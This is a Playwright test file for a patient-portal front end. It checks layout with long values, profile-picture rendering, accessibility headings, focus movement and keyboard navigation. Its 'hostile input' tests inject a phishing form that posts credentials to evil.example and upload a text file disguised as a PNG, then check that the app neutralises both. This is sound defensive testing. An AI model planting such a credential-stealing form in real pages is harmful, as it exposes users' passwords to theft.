import type { Page } from '@playwright/test';
import { test, expect, expectNoA11yViolations } from './support/fixtures';
import { signIn } from './support/session';

/** Replaces members of a JSON reply as the service might send them. */
async function replyWith(page: Page, path: string, members: Record<string, unknown>) {
  // Matches on the path alone, so a query string makes no difference. The route affects requests
  // made after it is registered, which is why the callers set it up before signing in.
  await page.route(
    (url) => url.pathname === path,
    async (route) => {
      // The real request still goes to the service, and its status and headers are kept for the
      // changed reply.
      const response = await route.fetch();
      const body = (await response.json()) as Record<string, unknown>;
      // The later spread wins: given { email }, the reply keeps its other members and just email
      // is replaced.
      await route.fulfill({ response, json: { ...body, ...members } });
    },
  );
}

/**
 * True when the document is wider than the window, which is when a sideways scroll bar is needed.
 * Call it after the long value is visible, as it measures once.
 */
const pageScrollsSideways = (page: Page) =>
  page.evaluate(() => document.documentElement.scrollWidth > window.innerWidth);

test.describe('long values', () => {
  test('a 60-character e-mail address leaves the overview as wide as a 375 px phone', async ({
    page,
    standIn,
  }) => {
    await page.setViewportSize({ width: 375, height: 812 });
    // 24 + 1 + 15 + 1 + 19 = 60 characters. The long runs without a break are the point, since a
    // browser does not wrap them by default; the check on the next line guards the sum.
    const email = `${'a'.repeat(24)}.${'b'.repeat(15)}@example-clinic.test`;
    expect(email).toHaveLength(60);
    // The address comes in two replies, so both are changed; otherwise the screen could show the
    // stored one from the other reply.
    await replyWith(page, '/auth/accounts/credentials', { email });
    await replyWith(page, '/api/patient/my/personalinfo', { email });
    await signIn(page, standIn);
    await page.goto('/#/demographic/update-profile');
    await page.getByRole('button', { name: 'Account Information' }).click();
    await expect(page.locator('.account-email')).toHaveText(email);
    expect(await pageScrollsSideways(page)).toBe(false);
  });

  test('a 200-character name leaves the header entries in view at 1280 px', async ({
    page,
    standIn,
  }) => {
    await page.setViewportSize({ width: 1280, height: 800 });
    const firstName = 'W'.repeat(200);
    await replyWith(page, '/api/patient/my/personalinfo', { firstName });
    await signIn(page, standIn);
    await page.goto('/#/demographic/update-profile');
    const header = page.locator('app-header');
    await expect(header.locator('.navbar .header-name')).toContainText(firstName);
    for (const entry of [
      header.getByRole('link', { name: 'Home' }),
      header.getByRole('link', { name: 'Update Profile' }),
      header.getByRole('button', { name: 'Logout' }),
    ]) {
      // A ratio of 1 asks for the whole entry to be inside the window, so one that is pushed
      // partly over the edge fails.
      await expect(entry).toBeInViewport({ ratio: 1 });
    }
    expect(await pageScrollsSideways(page)).toBe(false);
  });
});

test('a 320 × 240 profile picture shows as a circle on the overview', async ({ page, standIn }) => {
  await signIn(page, standIn);
  // Draws the picture in the browser, so the test needs no image file. toDataURL puts a prefix and
  // a comma before the base64 text, and the split keeps just the part after the comma.
  const png = await page.evaluate(() => {
    const canvas = document.createElement('canvas');
    canvas.width = 320;
    canvas.height = 240;
    const ctx = canvas.getContext('2d')!;
    ctx.fillStyle = '#1f5f8b';
    ctx.fillRect(0, 0, 320, 240);
    return canvas.toDataURL('image/png').split(',')[1];
  });
  // startsWith also takes in longer paths below this one. The route has to stand before the
  // overview opens and asks for the picture.
  await page.route(
    (url) => url.pathname.startsWith('/api/image/my/avatar/custom'),
    (route) => route.fulfill({ contentType: 'image/png', body: Buffer.from(png, 'base64') }),
  );
  await page.goto('/#/demographic/update-profile');
  const picture = page.locator('.profile-picture img');
  await expect(picture).toHaveAttribute('src', /^blob:/);
  // naturalWidth is 0 until the image has been decoded, hence the poll. 320 also shows that the
  // routed picture is on screen and not a placeholder of another size.
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(320);
  const box = (await picture.boundingBox())!;
  // The source is not square but the box is. With cover, 320 × 240 is scaled by 200/240 to about
  // 267 × 200 and the sides are cropped, so the circle is filled without distortion.
  expect(Math.round(box.width)).toBe(200);
  expect(Math.round(box.height)).toBe(200);
  await expect(picture).toHaveCSS('border-radius', '50%');
  await expect(picture).toHaveCSS('object-fit', 'cover');
});

test.describe('every account screen', () => {
  // Name, address and expected heading. Where the heading is undefined the count of one is still
  // checked, but not the text.
  const signedOut = [
    ['sign-in', '/#/login', 'Login'],
    ['account creation', '/#/account-creation', 'Create Your Account'],
    ['username recovery', '/#/forgot-username', 'Forgot Username'],
    ['password reset', '/#/password-reset', undefined],
    ['post-operative invitation', '/#/postop-verify/postop-token-2001', 'Set Up Your Account'],
    ['lead-account invitation', '/#/create-lead-account/lead-token-3001', 'Set Up Your Account'],
    ['partner sign-in', '/#/partner-patient-verify/partner-token-2002', 'Link My Account'],
  ] as const;
  // The loop runs while the file is loaded and registers one test per row, so each screen passes
  // or fails on its own. The name has to stay unique, as it forms the test title.
  for (const [name, address, heading] of signedOut) {
    test(`${name}: one top-level heading and no best-practice finding`, async ({ page }) => {
      await page.goto(address);
      const h1 = page.getByRole('heading', { level: 1 });
      await expect(h1).toHaveCount(1);
      if (heading) await expect(h1).toHaveText(heading);
      await expectNoA11yViolations(page, { bestPractice: true });
    });
  }

  const signedIn = [
    ['profile overview', '/#/demographic/update-profile'],
    ['patient profile', '/#/demographic/patient/update'],
    ['surrogate profile', '/#/demographic/surrogate/update'],
    ['profile picture', '/#/demographic/profile-photo/update'],
    ['credentials', '/#/account-credentials/update'],
  ] as const;
  for (const [name, address] of signedIn) {
    test(`${name} (signed in): one top-level heading and no best-practice finding`, async ({
      page,
      standIn,
    }) => {
      await signIn(page, standIn);
      await page.goto(address);
      await expect(page.getByRole('heading', { level: 1 })).toHaveCount(1);
      await expectNoA11yViolations(page, { bestPractice: true });
    });
  }

  // Signs in by hand because the step between password and session is the subject here.
  // focusInView is declared further down; that works because the test body runs after the whole
  // file has been loaded.
  test('the security question step, reached by a change of screen, has the focus', async ({
    page,
  }) => {
    await page.goto('/#/login');
    await page.getByLabel('Username').fill('demo.patient');
    await page.getByLabel('Password').fill('Demo#2026pass');
    await page.getByRole('button', { name: 'Sign in' }).click();
    await expect(page).toHaveURL(/#\/security-question$/);
    await expect(page.getByRole('heading', { level: 1 })).toHaveText('Security Question');
    await expect.poll(() => focusInView(page)).toBe(true);
    await expectNoA11yViolations(page, { bestPractice: true });
  });
});

/** Whether the focused element is inside the screen now shown. */
const focusInView = (page: Page) =>
  page.evaluate(() => {
    // The router places the screen next to its router-outlet element, so the outlet itself is
    // excluded. The result is false when no screen is shown, and also when the focus has dropped
    // back to the body, which lies outside the screen.
    const view = document.querySelector('#main-view .view-area > :not(router-outlet)');
    return !!view && view.contains(document.activeElement);
  });

test.describe('changes of screen', () => {
  test('a header link moves the focus to the new screen`s heading', async ({ page, standIn }) => {
    await signIn(page, standIn);
    await page.goto('/#/dashboard');
    const link = page.locator('app-header .navbar').getByRole('link', { name: 'Update Profile' });
    await link.focus();
    // Focus and Enter stand for a keyboard user. Had the focus stayed on the link, the next Tab
    // would start from the header and not from the new screen.
    await page.keyboard.press('Enter');
    await expect(page).toHaveURL(/#\/demographic\/update-profile$/);
    await expect(page.getByRole('heading', { level: 1, name: 'Patient Profile' })).toBeFocused();
    expect(await focusInView(page)).toBe(true);
  });

  test('Back with a dialog open leaves no dialog over the earlier screen', async ({
    page,
    standIn,
  }) => {
    await signIn(page, standIn);
    // Opened first so that the history has an entry for Back to return to.
    await page.goto('/#/dashboard');
    await page.goto('/#/demographic/update-profile');
    await page.getByRole('button', { name: 'Account Information' }).click();
    await page.locator('#credentialsInfo-body').getByRole('button', { name: 'Help' }).click();
    const dialog = page.getByRole('dialog', { name: 'Number of $5 Off Coupons in Your Account:' });
    await expect(dialog).toBeVisible();
    await page.goBack();
    await expect(page).toHaveURL(/#\/dashboard$/);
    // The dialog and its backdrop are checked separately, because a backdrop left behind would
    // still cover the dashboard.
    await expect(page.getByRole('dialog')).toHaveCount(0);
    await expect(page.locator('.modal-backdrop')).toHaveCount(0);
    await expect.poll(() => focusInView(page)).toBe(true);
  });

  test('the narrow menu closes on Escape and gives the focus back to its button', async ({
    page,
    standIn,
  }) => {
    await page.setViewportSize({ width: 375, height: 812 });
    await signIn(page, standIn);
    await page.goto('/#/dashboard');
    const toggle = page.getByRole('button', { name: 'MENU', exact: true });
    await toggle.click();
    await expect(page.locator('#header-menu')).toBeVisible();
    // Moves the focus into the menu first; otherwise finding it on the button after Escape would
    // prove nothing.
    await page.locator('#header-menu').getByRole('link', { name: 'Home' }).focus();
    await page.keyboard.press('Escape');
    await expect(page.locator('#header-menu')).toBeHidden();
    await expect(toggle).toBeFocused();
  });

  test('the sign-in tabs move by arrow keys and open by Enter', async ({ page }) => {
    await page.goto('/#/login');
    const login = page.getByRole('tab', { name: 'Login' });
    const create = page.getByRole('tab', { name: 'Create an Account' });
    // One stop in the tab order: the open tab.
    await expect(login).toHaveAttribute('tabindex', '0');
    await expect(create).toHaveAttribute('tabindex', '-1');
    await login.focus();
    await page.keyboard.press('ArrowRight');
    // With two tabs the arrow wraps: Login to Create, then Create to Login. End jumps to the last
    // tab. The address still reads /login after all three keys, as moving the focus does not open
    // a tab until Enter is pressed.
    await expect(create).toBeFocused();
    await page.keyboard.press('ArrowRight');
    await expect(login).toBeFocused();
    await page.keyboard.press('End');
    await expect(create).toBeFocused();
    await expect(page).toHaveURL(/#\/login$/);
    await page.keyboard.press('Enter');
    await expect(page).toHaveURL(/#\/account-creation$/);
  });
});

test.describe('hostile input', () => {
  test('service markup with a form and a password field shows neither', async ({
    page,
    standIn,
  }) => {
    await page.request.post(`${standIn.origin}/__control/marketing`, {
      data: {
        page: 'login',
        blocks: [
          {
            id: 'blurb',
            mobile: true,
            desktop: true,
            html:
              '<p>Sign in below.</p><form action="https://evil.example/steal" method="post">' +
              '<input name="user" placeholder="Your username"><input type="password" name="pw">' +
              '<button type="submit">Sign in now</button></form>',
          },
        ],
      },
    });
    await page.goto('/#/login');
    const blurb = page.locator('[data-slot="blurb"]');
    await expect(blurb).toContainText('Sign in below.');
    await expect(blurb.locator('form, input, button')).toHaveCount(0);
    // The one password field and the one form left are those of the sign-in screen, so nothing
    // from the block was placed elsewhere on the page either.
    await expect(page.locator('input[type=password]')).toHaveCount(1);
    await expect(page.locator('form')).toHaveCount(1);
  });

  test('a text file named ".png" is refused with a message and nothing is posted', async ({
    page,
    standIn,
  }) => {
    await signIn(page, standIn);
    await page.goto('/#/demographic/profile-photo/update');
    const current = page.locator('.current-photo img');
    await expect(current).toHaveAttribute('src', /^blob:/);
    const before = await current.getAttribute('src');
    // Both the name and the declared type claim a PNG while the bytes are plain text, so the
    // refusal has to rest on the content.
    await page.locator('input[type=file]').setInputFiles({
      name: 'holiday.png',
      mimeType: 'image/png',
      buffer: Buffer.from('this is a text file, not a picture\n'),
    });
    await expect(page.getByText('Please choose an image to upload.')).toBeVisible();
    await expect(page.getByRole('button', { name: 'Upload' })).toHaveCount(0);
    await expect(page.getByRole('button', { name: 'Choose Profile Picture' })).toBeVisible();
    await expect(page.locator('.photo-preview')).toHaveCount(0);
    expect(await standIn.requests({ method: 'POST', path: '/api/image/my/avatar' })).toEqual([]);
    // A blob address is made anew for each object URL, so an unchanged src shows that the current
    // picture was not replaced.
    await expect(current).toHaveAttribute('src', before!);
    await expectNoA11yViolations(page);
  });
});
